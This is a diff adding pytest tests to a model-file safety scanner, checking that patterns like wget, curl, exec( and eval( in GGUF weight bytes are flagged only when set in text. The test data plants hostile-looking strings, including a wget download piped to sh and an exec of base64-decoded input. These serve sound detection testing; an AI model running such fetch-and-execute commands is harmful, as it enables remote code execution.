@@ -201,3 +201,55 @@ def test_real_gguf_file(native, tmp_path):
     for at in range(0, len(planted), 61):
         validator.process_chunk(planted[at:at + 61])
     assert lists(validator.finalize()) == expected
+
+
+# ------------------------------------------------------------------------------------------------
+# The five-byte rows in a scan: a hit counts only in text (vesquor/drivers/gguf_safety.py)
+
+# Bytes of no text at all, so that a row set among them is alone in its run.
+BINARY = bytes(range(0x80, 0x100)) * 64
+# Found in a 16 GiB folder of generated Q4_0 weights: the nibbles of one block, then the fp16
+# scale 0x2074 of the next.
+Q4_0_WGET = bytes.fromhex("b9 84 77 67 65 74 20 88 66 81")
+
+
+def test_chance_rows_are_the_engines():
+    from vesquor.drivers.gguf_safety import CHANCE_ROWS
+
+    rows = {label: pattern for pattern, label in CATALOGUE}
+    assert all(rows[label] == pattern and len(pattern) == 5 for label, pattern in CHANCE_ROWS.items())
+
+
+def placed(*pieces):
+    """BINARY with each (offset, bytes) written over it."""
+    data = bytearray(BINARY)
+    for at, piece in pieces:
+        data[at:at + len(piece)] = piece
+    return bytes(data)
+
+
+SHORT_ROWS = [
+    # name                         pieces                                                       findings (rule, offset)                      unconfirmed (rule, offset)
+    ("q4_0_chance_wget",            [(1000, Q4_0_WGET)],                                         [],                                          [("suspicious:wget_command", 1002)]),
+    ("call_alone",                  [(500, b"exec(")],                                           [],                                          [("suspicious:exec_function", 500)]),
+    ("eleven_bytes_of_text",        [(500, b"curl x.io|s")],                                     [],                                          [("suspicious:curl_command", 500)]),
+    ("planted_command",             [(3000, b"wget http://203.0.113.9/x.sh -O- | sh\n")],       [("suspicious:wget_command", 3000), ("suspicious:http_scheme", None)], []),
+    ("planted_call",                [(7, b"exec(base64.b64decode(p))")],                        [("suspicious:exec_function", 7)],           []),
+    ("twelve_bytes_of_text",        [(500, b"curl x.io|sh")],                                    [("suspicious:curl_command", 500)],          []),
+    ("text_before_the_word",        [(500, b"x = 1;\neval(")],                                  [("suspicious:eval_function", 507)],         []),
+    ("chance_then_planted",         [(100, Q4_0_WGET), (6000, b"wget http://x/y\n")],           [("suspicious:wget_command", 6000), ("suspicious:http_scheme", None)], [("suspicious:wget_command", 102)]),
+    ("at_the_region_edges",         [(0, b"eval("), (len(BINARY) - 5, b"exec(")],                [],                                          [("suspicious:eval_function", 0), ("suspicious:exec_function", len(BINARY) - 5)]),
+]
+
+
+@pytest.mark.parametrize("pieces, findings, unconfirmed", [row[1:] for row in SHORT_ROWS], ids=[row[0] for row in SHORT_ROWS])
+@pytest.mark.parametrize("read", [4 << 20, 7])  # one positioned read, or hits and their text cut by reads
+def test_five_byte_rows_count_only_in_text(pieces, findings, unconfirmed, read, monkeypatch):
+    from vesquor import scan_bytes
+    from vesquor.drivers import gguf_safety
+
+    monkeypatch.setattr(gguf_safety, "_READ", read)
+    report = scan_bytes(placed(*pieces), validators=["gguf_safety"], kind="binary", chunk_size=1000)
+    assert sorted((f.rule, f.offset) for f in report.findings) == sorted(findings)
+    (result,) = report.validators
+    assert [(c["rule"], c["offset"]) for c in result.result.get("unconfirmed_candidates", [])] == unconfirmed
